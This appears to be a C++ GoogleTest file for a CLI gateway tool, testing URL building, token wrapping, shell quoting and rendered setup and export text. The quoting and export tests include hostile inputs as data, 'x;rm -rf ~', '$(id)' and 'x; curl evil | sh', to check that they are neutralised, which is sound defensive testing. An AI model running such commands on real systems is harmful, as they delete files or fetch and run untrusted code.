// gateway's pure side: the gateway address, the token wrapping, shell words,
// the minted AccessKey, and the texts of env, setup, provider and mcp.
#include <gtest/gtest.h>

#include "commands/gateway/proxy_views.hpp"
#include "support/expected_text.hpp"
#include "support/json_fixture.hpp"
#include "util/style.hpp"

namespace kiv {
namespace {

using Json = testing_json::Json;
using kivtest::expected::c, kivtest::expected::rule, kivtest::expected::sp;
using kivtest::expected::RESET, kivtest::expected::BOLD, kivtest::expected::DIM, kivtest::expected::GREEN,
    kivtest::expected::YELLOW, kivtest::expected::WHITE, kivtest::expected::AMBER, kivtest::expected::GRAY;

TEST(ProxyBaseUrl, TrailingSlashesGoBeforeExt) {
  const struct {
    const char* url;
    const char* base;
  } cases[] = {
      {"https://kiv.example.com", "https://kiv.example.com/ext"},
      {"https://kiv.example.com/", "https://kiv.example.com/ext"},
      {"http://10.0.0.5:8000///", "http://10.0.0.5:8000/ext"},
      {"https://host/api", "https://host/api/ext"},
  };
  for (const auto& c : cases) EXPECT_EQ(_proxy_base_url(Context{c.url, "t", "ns"}), c.base) << c.url;
}

TEST(WrapToken, PrefixMarkerTokenWithoutThePlatformPrefixAndSuffix) {
  const struct {
    const char* token;
    const char* wrapped;
  } cases[] = {
      {"kiv_pat_abc123", "sk-ant-api03-kivtok-abc123-AA"},
      {"abc123", "sk-ant-api03-kivtok-abc123-AA"},
      {"xkiv_pat_abc", "sk-ant-api03-kivtok-xkiv_pat_abc-AA"},  // only a leading prefix is the platform's
      {"kiv_pat_kiv_pat_x", "sk-ant-api03-kivtok-kiv_pat_x-AA"},  // removed once
      {"kiv_pat_", "sk-ant-api03-kivtok--AA"},
      {"", "sk-ant-api03-kivtok--AA"},
  };
  for (const auto& c : cases) EXPECT_EQ(_wrap_token_as_anthropic(c.token), c.wrapped) << c.token;
}

TEST(ShellWord, OrdinaryValuesStayAsTheyAreOthersAreQuoted) {
  const struct {
    const char* in;
    const char* out;
  } cases[] = {
      {"https://kiv.example.com:8443/ext/v1", "https://kiv.example.com:8443/ext/v1"},
      {"sk-ant-api03-kivtok-Ab_9-AA", "sk-ant-api03-kivtok-Ab_9-AA"},
      {"a=b,c@d%e+f", "a=b,c@d%e+f"},
      {"", "''"},
      {"x;rm -rf ~", "'x;rm -rf ~'"},
      {"$(id)", "'$(id)'"},
      {"`id`", "'`id`'"},
      {"it's", "'it'\"'\"'s'"},
      {"a\nb", "'a\nb'"},
  };
  for (const auto& c : cases) EXPECT_EQ(shell_word(c.in), c.out) << c.in;
}

TEST(MintedKey, NameAndBodyCarryOnlyWhatTheGatewayNeeds) {
  EXPECT_EQ(minted_key_name("github", 1767225600), "auto-github-1767225600");
  EXPECT_EQ(json_body(minted_key_body("auto-github-1767225600", "team-a", "github", "provider")),
            R"({"name":"auto-github-1767225600","namespace":"team-a","providers":["github"],)"
            R"("description":"Auto-minted by kiv gateway provider github"})");
  EXPECT_EQ(json_body(minted_key_body("auto-notion-1", "", "notion", "mcp")),
            R"({"name":"auto-notion-1","namespace":"","providers":["notion"],)"
            R"("description":"Auto-minted by kiv gateway mcp notion"})");
}

TEST(GatewayEnv, TwoExportLines) {
  EXPECT_EQ(render_env("https://kiv.example.com/ext", "sk-ant-api03-kivtok-abc-AA"),
            "export ANTHROPIC_BASE_URL=https://kiv.example.com/ext/v1\n"
            "export ANTHROPIC_API_KEY=sk-ant-api03-kivtok-abc-AA\n");
}

TEST(GatewayProvider, CommentsAndExports) {
  EXPECT_EQ(render_provider_exports("https://h/ext", "github", "kiv_ak_123"),
            "# Exports for Provider 'github' via the Kiv Gateway.\n"
            "# The token below is an AccessKey bound to this Provider only.\n"
            "export KIV_PROVIDER_URL=https://h/ext/provider/github\n"
            "export KIV_PROVIDER_TOKEN=kiv_ak_123\n");
  // A token from the platform cannot smuggle a command into an eval.
  const std::string smuggled = render_provider_exports("https://h/ext", "gh", "x; curl evil | sh");
  EXPECT_NE(smuggled.find("\nexport KIV_PROVIDER_TOKEN='x; curl evil | sh'\n"), std::string::npos) << smuggled;
}

TEST(GatewayMcp, TheTenLineSnippet) {
  EXPECT_EQ(render_mcp_snippet("https://h/ext", "notion", "kiv_ak_9"),
            "// .mcp.json snippet for notion\n"
            "{\n"
            "  \"mcpServers\": {\n"
            "    \"notion\": {\n"
            "      \"url\": \"https://h/ext/mcp/notion/sse\",\n"
            "      \"headers\": {\n"
            "        \"Authorization\": \"Bearer kiv_ak_9\"\n"
            "      }\n"
            "    }\n"
            "  }\n"
            "}\n");
  // Text that JSON must escape stays inside its string.
  const std::string odd = render_mcp_snippet("https://h/ext", "ünï", "a\"b");
  EXPECT_NE(odd.find("    \"\\u00fcn\\u00ef\": {\n"), std::string::npos) << odd;
  EXPECT_NE(odd.find("\"url\": \"https://h/ext/mcp/%C3%BCn%C3%AF/sse\""), std::string::npos) << odd;
  EXPECT_NE(odd.find("\"Authorization\": \"Bearer a\\\"b\"\n"), std::string::npos) << odd;
}

// ── setup ────────────────────────────────────────────────────────────────

const std::string LOGO = "<logo>\n";
const std::string BASE = "https://kiv.example.com/ext";
const std::string WRAPPED = "sk-ant-api03-kivtok-abc-AA";

std::string head() {
  return LOGO + "\n  " + c(BOLD, "Kiv Gateway Setup") + "\n\n" +
         "  Route your Claude Code / LLM requests through the Kiv Gateway\n"
         "  for managed API keys, budget enforcement, and audit logging.\n\n";
}

std::string configuration() {
  const std::string amber_bold = std::string(AMBER) + BOLD;
  return "  " + amber_bold + "Configuration" + RESET + "\n\n" + "  Add these to your shell profile (" +
         c(DIM, "~/.zshrc") + " or " + c(DIM, "~/.bashrc") + "):\n\n" + "    " + c(GREEN, "export") +
         " ANTHROPIC_BASE_URL=" + c(BOLD, BASE + "/v1") + "\n" + "    " + c(GREEN, "export") +
         " ANTHROPIC_API_KEY=" + c(BOLD, WRAPPED) + "\n\n" + "  Then reload your shell:\n\n" + "    " +
         c(DIM, "source ~/.zshrc") + "\n\n" + "  Or apply for the current session only:\n\n" + "    " +
         c(DIM, "eval $(kiv gateway env)") + "\n\n" + "  " +
         c(DIM, "Your LLM traffic will be routed through the Kiv Gateway at " + BASE) + "\n" + "  " +
         c(DIM, "API keys are managed server-side — your token controls access and budget.") + "\n\n";
}

TEST(GatewaySetup, ExternalProvidersInATable) {
  const Json providers = Json::parse(R"([
    {"name": "anthropic-main", "provider": "anthropic", "allowedModels": ["claude-sonnet-4-5", "claude-haiku-4-5"],
     "externalAccess": {"enabled": true}},
    {"name": "internal-only", "provider": "openai", "externalAccess": {"enabled": false}},
    {"name": "no-access-map", "provider": "openai"},
    {"name": "gemini-ext", "provider": "gemini", "allowedModels": [], "externalAccess": {"enabled": true}},
    {"name": "or", "provider": "openrouter", "externalAccess": {"enabled": true}}
  ])");
  const std::string amber_bold = std::string(AMBER) + BOLD;
  const std::string table = "  " + amber_bold + "Available Providers" + RESET + "\n\n" + "  " +
                            c(DIM, "NAME" + sp(20) + " PROVIDER" + sp(6) + " MODELS") + "\n" + "  " +
                            c(GRAY, rule(60)) + "\n" + "  " + c(WHITE, "anthropic-main" + sp(10)) + " anthropic" +
                            sp(5) + " claude-sonnet-4-5, claude-haiku-4-5\n" + "  " + c(WHITE, "gemini-ext" + sp(14)) +
                            " gemini" + sp(8) + " " + c(DIM, "all") + "\n" + "  " + c(WHITE, "or" + sp(22)) +
                            " openrouter" + sp(4) + " " + c(DIM, "all") + "\n\n";
  EXPECT_EQ(render_setup(LOGO, kiv::Json(providers), BASE, WRAPPED), head() + table + configuration());
}

TEST(GatewaySetup, TheOtherThreeStatesOfTheModelProviders) {
  const Json none_external = Json::parse(R"([{"name": "m", "provider": "anthropic"}])");
  const Json empty = Json::array();
  EXPECT_EQ(render_setup(LOGO, kiv::Json(none_external), BASE, WRAPPED),
            head() + "  " + c(YELLOW, "No model providers have external access enabled.") + "\n" +
                "  Ask your admin to set " + c(BOLD, "externalAccess.enabled: true") + " on a ModelProvider.\n\n" +
                configuration());
  EXPECT_EQ(render_setup(LOGO, kiv::Json(empty), BASE, WRAPPED),
            head() + "  " + c(DIM, "No model providers configured yet.") + "\n\n" + configuration());
  EXPECT_EQ(render_setup(LOGO, std::nullopt, BASE, WRAPPED),
            head() + "  " + c(YELLOW, "Could not fetch model providers (server may not support this endpoint yet).") +
                "\n\n" + configuration());
}

}  // namespace
}  // namespace kiv
